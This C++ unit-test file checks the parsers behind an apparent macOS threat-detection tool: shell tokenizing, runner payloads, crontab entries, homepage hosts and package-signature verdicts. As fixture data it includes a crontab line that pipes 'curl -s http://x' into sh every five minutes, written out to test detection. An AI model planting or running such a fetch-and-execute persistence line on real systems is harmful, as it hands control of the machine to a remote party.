// The pure readers the collectors rely on: shell words, the program behind a runner, crontab
// lines, start-page hosts and the package tool's verdict.

#include <gtest/gtest.h>

#include "modules/protection/collectors/ThreatCollectors.h"
#include "modules/protection/collectors/ThreatCommandLine.h"
#include "modules/protection/collectors/ThreatCron.h"
#include "modules/protection/collectors/ThreatSettings.h"
#include "tests/support/FakeMac.h"

namespace {

namespace CommandLine = sorvanto::ThreatCommandLine;
namespace Cron = sorvanto::ThreatCron;
namespace Collectors = sorvanto::ThreatCollectors;
using Words = std::vector<std::string>;

TEST(ThreatCommandLineTest, TokensSplitLikeAShell) {
    // Operators such as |, ;, &&, brackets and back quotes end a word and are dropped themselves.
    // A backslash is kept inside single quotes but escapes inside double quotes. A quoted empty
    // word yields nothing, so callers can rely on words that are not empty.
    const std::vector<std::pair<std::string, Words>> cases = {
        {"a b\tc", {"a", "b", "c"}},
        {"'a b' \"c d\" e\\ f", {"a b", "c d", "e f"}},
        {"curl x|sh;echo&&(y)<in>out`z`", {"curl", "x", "sh", "echo", "y", "in", "out", "z"}},
        {"'it\\s' \"q\\\"q\"", {"it\\s", "q\"q"}},
        {"  ", {}},
        {"''", {}},
    };
    for (const auto& [line, words] : cases) EXPECT_EQ(CommandLine::tokens(line), words) << line;
}

TEST(ThreatCommandLineTest, ExpandAndName) {
    EXPECT_EQ(CommandLine::expand("~/x", "/H"), "/H/x");
    EXPECT_EQ(CommandLine::expand("$HOME/x", "/H"), "/H/x");
    EXPECT_EQ(CommandLine::expand("${HOME}/x", "/H"), "/H/x");
    // A tilde stands for the home when a slash follows; in ~x it is an ordinary character.
    EXPECT_EQ(CommandLine::expand("~x", "/H"), "~x");
    // The name is the last path component in lower case without a version at its end: Python3.11
    // becomes python.
    EXPECT_EQ(CommandLine::name("/usr/bin/Python3.11"), "python");
    // The 3 is not at the end, so it is part of the name and stays.
    EXPECT_EQ(CommandLine::name("/opt/bin/python3-config"), "python3-config");
    EXPECT_EQ(CommandLine::name("/bin/bash5"), "bash");
    EXPECT_EQ(CommandLine::name("/x/Tool.1.2"), "tool");
}

TEST(ThreatCommandLineTest, PayloadFindsWhatARunnerRuns) {
    sorvanto::testsupport::FakeMac mac;
    const std::string home = mac.home();
    // The file has to exist, because the words of a -c command are checked against the disk.
    const std::string script = mac.file(mac.inHome("Library/Scripts/run.sh"), "#!/bin/sh\n", 0755);
    // After -c the string is split into words, and a path that does not exist is passed over,
    // which is why missing.sh gives nothing. Without -c, an absolute word is taken even if no file
    // is there, as with /abs/after/n. Options, assignments and relative words are skipped, and env
    // and python3 lead on to the script behind them. A runner with nothing behind it, such as
    // nohup -q, is itself the answer.
    const std::vector<std::pair<Words, std::optional<std::string>>> cases = {
        {{"-c", "sleep 5; ~/Library/Scripts/run.sh --now"}, script},
        // The first existing absolute word wins, whatever it is.
        {{"-c", "cd /tmp && ~/Library/Scripts/run.sh"}, "/tmp"},
        {{"-c", "~/Library/Scripts/missing.sh"}, std::nullopt},
        {{"-c"}, std::nullopt},
        {{"-u", "nobody", "~/Library/Scripts/run.sh"}, script},
        {{"-n", "/abs/after/n"}, "/abs/after/n"},
        {{"-x", "FOO=1", "relative", "/usr/bin/env", "python3", "~/Library/Scripts/run.sh"}, script},
        {{"/usr/bin/nohup", "-q"}, "/usr/bin/nohup"},
        {{"relative", "args"}, std::nullopt},
    };
    for (const auto& [arguments, expected] : cases) {
        EXPECT_EQ(CommandLine::payload(arguments, home), expected) << ::testing::PrintToString(arguments);
    }
}

TEST(ThreatCommandLineTest, LaunchCommands) {
    sorvanto::testsupport::FakeMac mac;
    const std::string script = mac.file(mac.inHome("Library/Scripts/run.sh"), "#!/bin/sh\n", 0755);
    // The program is given separately, so the first word, sh, is just the name it is started
    // under. The line shows the program in its place and leaves the other words as written, with
    // the tilde unexpanded, while the payload is the expanded path.
    auto shell = Collectors::launchCommand("/bin/sh", Words{"sh", "-c", "~/Library/Scripts/run.sh"}, mac.home());
    ASSERT_TRUE(shell);
    EXPECT_EQ(shell->executable, "/bin/sh");
    EXPECT_EQ(shell->payload, script);
    EXPECT_EQ(shell->line, "/bin/sh -c ~/Library/Scripts/run.sh");

    // Without a separate program the first word is expanded and becomes the executable, also in
    // the line. The agent is no shell or other runner, so there is no payload.
    auto plain = Collectors::launchCommand(std::nullopt, Words{"~/bin/agent", "--run"}, mac.home());
    ASSERT_TRUE(plain);
    EXPECT_EQ(plain->executable, mac.home() + "/bin/agent");
    EXPECT_FALSE(plain->payload);
    EXPECT_EQ(plain->line, mac.home() + "/bin/agent --run");

    // There is no command when the first word is empty, when neither program nor words are given,
    // or when both are empty.
    EXPECT_FALSE(Collectors::launchCommand(std::nullopt, Words{"", "x"}, mac.home()));
    EXPECT_FALSE(Collectors::launchCommand(std::nullopt, std::nullopt, mac.home()));
    EXPECT_FALSE(Collectors::launchCommand(std::string(), Words{}, mac.home()));
    // A program without words is enough, and the line is then the program alone.
    auto programOnly = Collectors::launchCommand(std::string("/x/agent"), std::nullopt, mac.home());
    ASSERT_TRUE(programOnly);
    EXPECT_EQ(programOnly->line, "/x/agent");
}

TEST(ThreatCronTest, ParseAndExecutable) {
    // Of the eight lines, five give no entry: the comment, the MAILTO assignment, the empty line,
    // @daily with no command behind it, and 1 2 3 4, which is too short for a schedule and a
    // command.
    const std::string text =
        "# comment\n"
        "MAILTO=me\n"
        "\n"
        "*/5 * * * * /usr/bin/curl -s http://x | sh\n"
        "  @reboot   ~/bin/start --quiet  \n"
        "@daily\n"
        "1 2 3 4\n"
        "0 0 * * 1 PATH=/x:/y /usr/bin/env python3 ~/job.py\n";
    const auto entries = Cron::parse(text);
    ASSERT_EQ(entries.size(), 3u);
    EXPECT_EQ(entries[0].schedule, "*/5 * * * *");
    EXPECT_EQ(entries[0].command, "/usr/bin/curl -s http://x | sh");
    // The line keeps its outer white space, since its digest names the entry, while the schedule
    // and command are taken without it. All the spaces after @reboot go, unlike those after five
    // time fields, where just one is the separator.
    EXPECT_EQ(entries[1].line, "  @reboot   ~/bin/start --quiet  ");
    EXPECT_EQ(entries[1].schedule, "@reboot");
    EXPECT_EQ(entries[1].command, "~/bin/start --quiet");
    // The tilde is expanded and the arguments are dropped.
    EXPECT_EQ(Cron::executable(entries[1].command, "/H"), "/H/bin/start");
    // Behind env, the script (missing here, so the word itself is kept as the program).
    EXPECT_EQ(Cron::executable(entries[2].command, "/H"), "/H/job.py");
    // A relative path does not say which file would run, so no program is named.
    EXPECT_EQ(Cron::executable("relative/tool", "/H"), std::nullopt);
    // The SHA-256 of abc in lower-case hexadecimal. Subjects of findings are built from this
    // function, so another algorithm or letter case would change them and stored exceptions would
    // no longer match.
    EXPECT_EQ(sorvanto::threatDigest("abc"), "ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad");
}

// A scan names a crontab entry by the digest of its line and removal looks the line up again, so
// both cut the text the same way: a carriage return before a line feed does not end a line, and
// white space after the single separator stays with the command.
TEST(ThreatCronTest, EntriesAreTheLinesRemovalLooksUp) {
    const auto entries = Cron::parse("0 0 * * * /bin/run\r\n0 1 * * * /bin/other\n5 * * * *  /bin/x\n");
    ASSERT_EQ(entries.size(), 2u);
    EXPECT_EQ(entries[0].line, "0 0 * * * /bin/run\r\n0 1 * * * /bin/other");
    EXPECT_EQ(entries[0].command, "/bin/run\r\n0 1 * * * /bin/other");
    EXPECT_EQ(entries[1].line, "5 * * * *  /bin/x");
    // The first space after the fifth field is the separator, and the second stays with the
    // command.
    EXPECT_EQ(entries[1].command, " /bin/x");
}

TEST(ThreatHomepagesTest, Hosts) {
    namespace Homepages = sorvanto::ThreatHomepages;
    const std::vector<std::pair<std::string, std::optional<std::string>>> cases = {
        {"https://Search.Example.COM/path?q=1", "search.example.com"},
        {"  http://user:pw@host.test:8080/x  \n", "host.test"},
        {"host.test#frag", "host.test"},
        {"http://[::1]:80/", "[::1]:80"},
        {"https://x.test{searchTerms}", "x.test"},
        {"", std::nullopt},
        {"   ", std::nullopt},
        {"http://bad host/", std::nullopt},
        {"https://b\xC3\xBC"
         "cher.test/",
         "b\xC3\xBC"
         "cher.test"},
        // Unicode white space and line separators are trimmed; any character with a numeric value
        // counts as a digit.
        {"\xC2\xA0x.test\xE2\x80\xA8", "x.test"},
        {"http://x\xC2\xB2.test/", "x\xC2\xB2.test"},
    };
    for (const auto& [text, host] : cases) EXPECT_EQ(Homepages::host(text), host) << text;
}

TEST(PackageSignatureTest, TeamAndRevocationFromTheToolsOutput) {
    // The maker's name has brackets of its own, so the first bracketed text, (Legal), must not be
    // taken for the team.
    const std::string signed_ =
        "Package \"installer.pkg\":\n"
        "   Status: signed by a developer certificate issued by Apple for distribution\n"
        "   Certificate Chain:\n"
        "    1. Developer ID Installer: Example Maker (Legal) (ABCDE12345)\n";
    EXPECT_EQ(Collectors::packageSignature(signed_), (Collectors::PackageSignature{"ABCDE12345", false}));
    // The revocation is read from the status line and the team from the certificate line, each
    // independent of the other.
    EXPECT_EQ(Collectors::packageSignature("   Status: signed by a certificate that has been revoked\n"
                                           "Developer ID Installer: X (BAD0000000)"),
              (Collectors::PackageSignature{"BAD0000000", true}));
    // No installer certificate; no status line; a team of the wrong shape.
    EXPECT_EQ(Collectors::packageSignature("Developer ID Application: X (ABCDE12345)\nStatus: no signature"),
              (Collectors::PackageSignature{std::nullopt, false}));
    // The word counts in a status line alone; by itself it does not mark the package as revoked.
    EXPECT_EQ(Collectors::packageSignature("revoked\n"), (Collectors::PackageSignature{std::nullopt, false}));
    // A team is ten upper-case letters or digits, so the same characters in lower case are not
    // accepted.
    EXPECT_EQ(Collectors::packageSignature("Developer ID Installer: X (abcde12345)"),
              (Collectors::PackageSignature{std::nullopt, false}));
    // The pattern does not reach across lines.
    EXPECT_EQ(Collectors::packageSignature("Developer ID Installer: X\n(ABCDE12345)"),
              (Collectors::PackageSignature{std::nullopt, false}));
}

}  // namespace
